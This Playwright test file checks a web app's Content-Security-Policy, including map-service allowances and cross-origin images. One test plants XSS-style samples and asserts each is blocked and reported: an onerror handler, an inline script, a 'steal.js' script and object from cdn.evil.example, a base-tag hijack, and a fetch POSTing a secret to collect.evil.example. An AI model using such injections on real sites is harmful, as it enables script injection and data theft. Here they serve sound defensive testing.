import type { Locator, Page } from '@playwright/test'
import { expect, test } from './fixtures'
import { current, tab, title } from './support'

const pixel = Buffer.from(
  'iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAQAAAC1HAwCAAAAC0lEQVR42mNkYAAAAAYAAjCB0C8AAAAASUVORK5CYII=',
  'base64',
)

async function openApp(page: Page) {
  await page.goto('/')
  await expect(page.locator('.tab-link').first()).toBeVisible()
}

// The browser may report one blocked thing more than once; the directives that blocked count.
const directivesOf = (violations: string[]) =>
  [...new Set(violations.map((violation) => violation.split(' ')[0]))].sort()

test('the built page carries its policy ahead of every script and style sheet', async ({ page }) => {
  await openApp(page)
  const head = await page.evaluate(() => {
    const meta = document.head.querySelector('meta[http-equiv="Content-Security-Policy"]')
    const loaders = [...document.head.querySelectorAll('script, link[rel="stylesheet"], link[rel="modulepreload"]')]
    return {
      policy: meta?.getAttribute('content') ?? '',
      firstAfterCharset: document.head.querySelector('meta[charset]')?.nextElementSibling === meta,
      aheadOfLoaders:
        loaders.length > 0 &&
        loaders.every(
          (el) => meta !== null && (meta.compareDocumentPosition(el) & Node.DOCUMENT_POSITION_FOLLOWING) !== 0,
        ),
    }
  })
  expect(head.policy).toContain("object-src 'none'")
  expect(head.policy).toContain("base-uri 'none'")
  expect(head).toMatchObject({ firstAfterCharset: true, aheadOfLoaders: true })
})

test('markup, scripts, plug-ins and connections planted from outside are blocked and reported', async ({
  page,
  policyViolations,
}) => {
  let foreignScriptServed = false
  await page.route('https://cdn.evil.example/**', (route) => {
    foreignScriptServed = true
    return route.fulfill({ contentType: 'text/javascript', body: 'window.__ran = "foreign script"' })
  })
  await openApp(page)
  const collected = await page.evaluate(async () => {
    const planted = document.createElement('div')
    planted.innerHTML = `<img src="x" onerror="window.__ran='handler'"><object data="https://cdn.evil.example/a.swf"></object>`
    document.body.append(planted)
    const inline = document.createElement('script')
    inline.textContent = 'window.__ran = "inline script"'
    document.body.append(inline)
    const foreign = document.createElement('script')
    foreign.src = 'https://cdn.evil.example/steal.js'
    document.body.append(foreign)
    const base = document.createElement('base')
    base.href = 'https://cdn.evil.example/'
    document.head.append(base)
    try {
      await fetch('https://collect.evil.example/token', { method: 'POST', body: 'secret' })
      return 'sent'
    } catch {
      return 'refused'
    }
  })
  expect(collected).toBe('refused')
  await expect
    .poll(() => directivesOf(policyViolations))
    .toEqual(['base-uri', 'connect-src', 'object-src', 'script-src-attr', 'script-src-elem'])
  // The page has its policy twice, as the server's header and as its <meta>, and each reports what it blocked.
  expect(new Set(policyViolations.filter((v) => v.startsWith('script-src-elem')))).toHaveProperty('size', 2)
  expect(await page.evaluate(() => (window as unknown as { __ran?: string }).__ran)).toBeUndefined()
  expect(foreignScriptServed).toBe(false)
  policyViolations.splice(0)
})

test('the map service is allowed: its loader script, its modules, its data and its tiles', async ({ page }) => {
  await page.route('https://webapi.amap.com/**', (route) =>
    route.fulfill({ contentType: 'text/javascript', body: 'window.__map = "loaded"' }),
  )
  await page.route('https://restapi.amap.com/**', (route) => route.fulfill({ json: { status: '1' } }))
  await page.route('https://webrd01.is.autonavi.com/**', (route) =>
    route.fulfill({ contentType: 'image/png', body: pixel }),
  )
  await openApp(page)
  const loaded = await page.evaluate(async () => {
    const script = document.createElement('script')
    script.src = 'https://webapi.amap.com/maps?v=1.4.15&key=k&plugin=AMap.MarkerClusterer'
    const scriptRan = new Promise((resolve) => (script.onload = resolve))
    document.head.append(script)
    await scriptRan
    const tile = new Image()
    tile.src = 'https://webrd01.is.autonavi.com/appmaptile?x=1&y=1&z=1'
    await tile.decode()
    const data = await (await fetch('https://restapi.amap.com/v3/geocode')).json()
    return { map: (window as unknown as { __map?: string }).__map, tile: tile.naturalWidth, data }
  })
  expect(loaded).toEqual({ map: 'loaded', tile: 1, data: { status: '1' } })
})

test('pictures show when the app is opened at another address of the same server', async ({ page, server }) => {
  // The server names itself localhost; the same server is reached at 127.0.0.1 here.
  const other = server.url.replace('//localhost:', '//127.0.0.1:')
  expect(other).not.toBe(server.url)
  const loaded = (pictures: Locator) =>
    pictures.evaluateAll((imgs: HTMLImageElement[]) =>
      imgs.map((img) => img.complete && img.naturalWidth > 0 && img.src.startsWith(location.origin)),
    )
  await page.goto(other)
  const rows = page.locator('.home-tab .listing-thumb[src]')
  await expect(rows.first()).toBeVisible()
  await expect.poll(async () => (await loaded(rows.first())).every(Boolean)).toBe(true)

  await tab(page, '资讯').tap()
  const covers = page.locator('.news-tab .news-card-picture[src]')
  await expect(covers.first()).toBeVisible()
  await expect.poll(async () => (await loaded(covers.first())).every(Boolean)).toBe(true)

  await tab(page, '首页').tap()
  await page.locator('.home-tab .quick-link', { hasText: '求租' }).tap()
  await expect(title(page)).toHaveText('求租信息')
  const thumbs = current(page).locator('.demand-thumb')
  await expect(thumbs.first()).toBeVisible()
  await expect.poll(async () => (await loaded(thumbs.first())).every(Boolean)).toBe(true)
  await page.screenshot({ path: test.info().outputPath('other-address.png') })
  // Whatever the policy blocked (a picture of the other origin) fails the test as it ends.
})
